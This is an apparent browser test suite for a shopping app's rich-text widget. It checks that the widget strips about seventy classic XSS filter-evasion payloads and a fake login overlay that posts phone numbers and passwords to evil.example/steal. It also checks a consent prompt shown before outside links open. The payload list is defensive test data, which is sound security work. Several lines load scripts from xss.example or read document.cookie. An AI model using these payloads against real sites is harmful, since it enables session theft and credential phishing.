/*
 * Feeds hostile HTML to the page that draws rich text and inspects the resulting document in the
 * browser, then checks how links to other sites are opened. `findingsFor` loads one piece of HTML
 * and returns what it finds in the drawn tree; the batched tests compare that with an empty result
 * for each vector, while listeners on the page gather dialogs and requests to the hostile hosts
 * over the batch. The last two tests look at what remains of the phishing overlay and at the
 * consent dialog in front of an outside link.
 */
import { expect, refusedInlineScript, test, type Page } from './fixtures'
import { resetBackend, topPage } from './helpers'
import { buildUrl } from '../src/kit/query'

// Hostile HTML through the rich-text widget, in the browser's own parser: the classic filter
// evasion vectors and a phishing overlay. Nothing may run, no control or frame may be drawn, and
// nothing may lift itself over the app.

const phishingOverlay =
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#fff">' +
  '<form action="https://evil.example/steal" method="post"><h3>请重新登录</h3>' +
  '<input name="phone" placeholder="手机号"><input type="password" name="password">' +
  '<button type="submit">登录</button></form></div>'

/**
 * Each entry is loaded on its own, so markup left unclosed in one cannot swallow the next. A
 * doubled backslash in these strings reaches the page as a single one, leaving CSS escapes for the
 * browser's parser to resolve. The order matters only to the batch a vector falls in and the
 * numbers in the test titles.
 */
const vectors = [
  phishingOverlay,
  '<div style="position:absolute;top:-200px;left:0;width:100%;height:2000px;background:red">盖住</div>',
  '<div style="position: sticky; top: 0; z-index: 2147483647; height: 3000px">盖住</div>',
  '<div style="margin-top:-500px;height:1000px;background:red">上移</div>',
  '<div style="transform: translateY(-400px); height: 800px; background: red">上移</div>',
  '<div style="posit\\69on: fixed; inset: 0; background: red">转义</div>',
  '<dialog open style="position:fixed">对话框</dialog>',
  '<SCRIPT SRC=https://xss.example/xss.js></SCRIPT>',
  '<script>alert(1)</script>',
  '<IMG SRC="javascript:alert(\'XSS\');">',
  "<IMG SRC=JaVaScRiPt:alert('XSS')>",
  '<IMG SRC=`javascript:alert("XSS")`>',
  '<a onmouseover="alert(document.cookie)">xxs link</a>',
  '<IMG """><SCRIPT>alert("XSS")</SCRIPT>"\\>',
  '<IMG SRC=# onmouseover="alert(\'xxs\')">',
  '<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>',
  '<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">',
  '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>',
  '<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>',
  '<IMG SRC="jav\tascript:alert(\'XSS\');">',
  '<IMG SRC="jav&#x09;ascript:alert(\'XSS\');">',
  '<IMG SRC="jav&#x0A;ascript:alert(\'XSS\');">',
  '<IMG SRC=" &#14;  javascript:alert(\'XSS\');">',
  '<SCRIPT/XSS SRC="https://xss.example/xss.js"></SCRIPT>',
  '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert("XSS")>',
  '<<SCRIPT>alert("XSS");//\\<</SCRIPT>',
  '<SCRIPT SRC=https://xss.example/xss.js?< B >',
  '<IMG SRC="`<javascript:alert>`(\'XSS\')"',
  '<iframe src=https://xss.example/scriptlet.html <',
  '</TITLE><SCRIPT>alert("XSS");</SCRIPT>',
  '<INPUT TYPE="IMAGE" SRC="javascript:alert(\'XSS\');">',
  '<BODY BACKGROUND="javascript:alert(\'XSS\')">',
  '<IMG DYNSRC="javascript:alert(\'XSS\')">',
  '<IMG LOWSRC="javascript:alert(\'XSS\')">',
  '<STYLE>li {list-style-image: url("javascript:alert(\'XSS\')");}</STYLE><UL><LI>XSS</br>',
  "<svg/onload=alert('XSS')>",
  "<BODY ONLOAD=alert('XSS')>",
  '<BGSOUND SRC="javascript:alert(\'XSS\');">',
  '<LINK REL="stylesheet" HREF="javascript:alert(\'XSS\');">',
  "<STYLE>@import'https://xss.example/xss.css';</STYLE>",
  '<META HTTP-EQUIV="Link" Content="<https://xss.example/xss.css>; REL=stylesheet">',
  '<STYLE>BODY{-moz-binding:url("https://xss.example/xssmoz.xml#xss")}</STYLE>',
  '<IMG STYLE="xss:expr/*XSS*/ession(alert(\'XSS\'))">',
  '<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert(\'XSS\');">',
  '<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K">',
  '<IFRAME SRC="javascript:alert(\'XSS\');"></IFRAME>',
  '<IFRAME SRC=# onmouseover="alert(document.cookie)"></IFRAME>',
  '<FRAMESET><FRAME SRC="javascript:alert(\'XSS\');"></FRAMESET>',
  '<TABLE BACKGROUND="javascript:alert(\'XSS\')">',
  '<TABLE><TD BACKGROUND="javascript:alert(\'XSS\')">',
  '<DIV STYLE="background-image: url(javascript:alert(\'XSS\'))">',
  '<DIV STYLE="background-image:\\0075\\0072\\006C\\0028\'\\006a\\0061\\0076\\0061\\0073\\0063\\0072\\0069\\0070\\0074\\003a\\0061\\006c\\0065\\0072\\0074\\0028.1027\\0058.1053\\0053\\0027\\0029\'\\0029">',
  '<DIV STYLE="width: expression(alert(\'XSS\'));">',
  '<BASE HREF="javascript:alert(\'XSS\');//">',
  '<OBJECT TYPE="text/x-scriptlet" DATA="https://xss.example/scriptlet.html"></OBJECT>',
  '<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIiB4bWxucz0iaHR0cDovL3d3dy53My5vcmcv MjAwMC9zdmciIHhtbG5zOnhsaW5rPSJodHRwOi8vd3d3LnczLm9yZy8xOTk5L3hs aW5rIiB2ZXJzaW9uPSIxLjAiIHg9IjAiIHk9IjAiIHdpZHRoPSIxOTQiIGhlaWdodD0iMjAw IiBpZD0ieHNzIj48c2NyaXB0IHR5cGU9InRleHQvZWNtYXNjcmlwdCI+YWxlcnQoIlh TUyIpOzwvc2NyaXB0Pjwvc3ZnPg==" type="image/svg+xml" AllowScriptAccess="always"></EMBED>',
  '<SCRIPT a=">" SRC="https://xss.example/xss.js"></SCRIPT>',
  '<a href="jAvAsCrIpT&colon;alert(1)">link</a>',
  '<a href="&#x6A;avascript:alert(1)">link</a>',
  '<details open ontoggle=alert(1)>x</details>',
  '<video><source onerror="alert(1)"></video>',
  '<audio src=x onerror=alert(1)>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<svg><foreignObject><form action="https://evil.example"><input></form></foreignObject></svg>',
  '<button formaction="https://evil.example/steal" popovertarget="x">按钮</button>',
  '<div popover id="x" style="position:fixed">弹层</div>',
  '<a href="https://evil.example" ping="https://evil.example/ping">ping</a>',
  '"><img src=x onerror=alert(1)>',
  '<img src="data:image/svg+xml,<svg xmlns=&quot;http://www.w3.org/2000/svg&quot; onload=&quot;alert(1)&quot;/>">',
]

/**
 * What was found in the drawn widget. The lists hold the offending tag names, attribute names,
 * addresses and computed positions rather than counts, so a failed comparison shows what got
 * through.
 */
interface Findings {
  forbidden: string[]
  handlers: string[]
  scriptAddresses: string[]
  positioned: string[]
  /**
   * True when the element at the middle of the title bar does not belong to the bar, and also when
   * there is no element at that point.
   */
  barCovered: boolean
  ran: unknown
}

/**
 * Opens the content page with the given HTML and reports on the visible frame's rich-text widget.
 * A marker paragraph goes in front of the HTML: it is still drawn when nothing of the vector
 * survives, so waiting for it tells that the widget has rendered. The index only has to differ
 * between successive calls on the same page.
 */
async function findingsFor(page: Page, html: string, index: number): Promise<Findings> {
  // The index sits in the query, before the hash. A change of the hash alone would keep the
  // current document, whereas a new query loads a fresh one, so nothing left by the previous
  // vector can colour the next result.
  await page.goto(
    `/?vector=${index}#${buildUrl('/pagesB/public/content/carousel', { title: '规则', content: `<p>标记</p>${html}` })}`,
  )
  const rich = topPage(page).locator('[data-test=rich-text]')
  await expect(rich).toContainText('标记')
  // This function runs inside the browser: it cannot use variables of the test around it, and what
  // it returns must be serialisable, hence strings and booleans instead of elements.
  return page.evaluate(() => {
    const root = document.querySelector('.page-frame:not([hidden]) [data-test=rich-text]')!
    // Examines the parsed elements, not the HTML text, so the result reflects what the browser
    // made of malformed markup.
    const all = Array.from(root.querySelectorAll('*'))
    const bar = document
      .querySelector('.page-frame:not([hidden]) [data-test=cu-custom]')!
      .getBoundingClientRect()
    // elementFromPoint takes viewport coordinates, as getBoundingClientRect gives them, and
    // returns the topmost element there. For a bar at 0,0 that is 390 wide and 44 high, the point
    // is 195,22; an overlay drawn above it would be returned instead of the bar.
    const atBar = document.elementFromPoint(bar.left + bar.width / 2, bar.top + bar.height / 2)
    // Addresses are compared after dropping characters up to code 32: `jav`, a tab and `ascript:`
    // become `javascript:` and are reported. A `data:text` address counts as a script address, a
    // `data:image` one does not. Positions come from the computed style, so escapes, letter case
    // and style rules are already resolved, and `relative` is let through.
    return {
      forbidden: Array.from(
        root.querySelectorAll(
          'script,form,input,button,textarea,select,iframe,frame,frameset,object,embed,style,link,meta,base,svg,math,dialog',
        ),
      ).map((element) => element.tagName),
      handlers: all.flatMap((element) =>
        element.getAttributeNames().filter((name) => name.toLowerCase().startsWith('on')),
      ),
      scriptAddresses: all.flatMap((element) =>
        ['href', 'src', 'action', 'background', 'dynsrc', 'lowsrc', 'data']
          .map((name) => element.getAttribute(name) ?? '')
          // Browsers skip blanks and control characters inside a scheme.
          .filter((value) =>
            /^(javascript|vbscript|data:text)/i.test(
              Array.from(value)
                .filter((character) => character.charCodeAt(0) > 32)
                .join(''),
            ),
          ),
      ),
      positioned: all
        .map((element) => getComputedStyle(element).position)
        .filter((position) => position === 'fixed' || position === 'absolute' || position === 'sticky'),
      barCovered: !atBar || !atBar.closest('[data-test=cu-custom]'),
      ran: (window as { __ran?: unknown }).__ran,
    }
  })
}

// Hostile handlers are refused twice: the cleaner drops them, and the content policy reports the
// ones the cleaner's own parser met.
test.beforeEach(async ({ request, pageErrors }) => {
  pageErrors.allow(refusedInlineScript)
  await resetBackend(request)
})

// Batches keep one page (and its dialog watch) per group of vectors.
const batchSize = 12
// The loop registers one test per batch while the file loads. Titles count from 1 and the slice
// from 0: start 12 covers indexes 12 to 23 and is titled 13–24, and Math.min keeps the last title
// from running past the end of the list.
for (let start = 0; start < vectors.length; start += batchSize) {
  test(`hostile HTML ${start + 1}–${Math.min(start + batchSize, vectors.length)} runs nothing and covers nothing`, async ({
    page,
  }) => {
    // An alert would show that a script ran. Its message is kept for the check after the loop, and
    // the dialog is dismissed because an open one blocks the page and would stall the remaining
    // vectors.
    const dialogs: string[] = []
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message())
      void dialog.dismiss()
    })
    // Records attempts to reach the hostile hosts, whether or not they get an answer. Only the
    // host name is matched, because the app's own address carries the vector's text, those names
    // included.
    const hostileHosts: string[] = []
    page.on('request', (request) => {
      if (/xss\.example|evil\.example/.test(new URL(request.url()).hostname)) hostileHosts.push(request.url())
    })
    // The vectors run one after another, since they share the page.
    for (const [offset, html] of vectors.slice(start, start + batchSize).entries()) {
      const findings = await findingsFor(page, html, start + offset)
      // The HTML is passed as the message, so a failure names the vector that caused it.
      expect(findings, html).toEqual({
        forbidden: [],
        handlers: [],
        scriptAddresses: [],
        positioned: [],
        barCovered: false,
        ran: undefined,
      })
    }
    // Both lists span the whole batch, so a failure here gives the dialog's text or the address
    // requested but not which vector it came from.
    expect(dialogs).toEqual([])
    expect(hostileHosts).toEqual([])
  })
}

test('the phishing overlay leaves a plain text under the title, with no form', async ({ page }) => {
  // Called here only to load the overlay and wait for it to be drawn; the findings themselves are
  // not used.
  await findingsFor(page, phishingOverlay, 0)
  const body = topPage(page).locator('[data-test=rich-text]')
  // The heading's text must survive the removal of its form. It also keeps the count of no
  // controls below from passing on an empty widget.
  await expect(body).toContainText('请重新登录')
  await expect(body.locator('form, input, button')).toHaveCount(0)
})

test('a link to another site asks first, naming the address, and opens only on consent', async ({
  page,
  context,
}) => {
  // Answers for the outside site locally, so the test needs no network. The route is set on the
  // context because the link opens in a new page, which a route on `page` alone would not cover.
  await context.route('https://elsewhere.example/**', (route) => route.fulfill({ body: 'elsewhere' }))
  await page.goto(
    `/#${buildUrl('/pagesB/public/content/carousel', {
      content:
        '<p><a href="https://elsewhere.example/offer?id=1">去看看</a> <a href="#/pages/home/index">首页</a></p>',
    })}`,
  )
  const modal = page.locator('[data-test=modal]')
  await topPage(page).getByRole('link', { name: '去看看' }).click()
  await expect(modal).toContainText('即将离开璨禾商城')
  await expect(modal).toContainText('https://elsewhere.example/offer?id=1')
  await modal.getByRole('button', { name: '取消' }).click()
  await expect(modal).toHaveCount(0)
  // Checked after the dialog has gone: declining must leave the app's page as the only one open.
  expect(context.pages()).toHaveLength(1)

  const appAddress = page.url()
  await topPage(page).getByRole('link', { name: '去看看' }).click()
  // The wait for the new page is set up before the consent click, as the page may open before a
  // later wait could see it.
  const opened = context.waitForEvent('page')
  await modal.getByRole('button', { name: '继续访问' }).click()
  expect((await opened).url()).toBe('https://elsewhere.example/offer?id=1')
  // The other site opens beside the app, which stays where it was.
  expect(page.url()).toBe(appAddress)
})
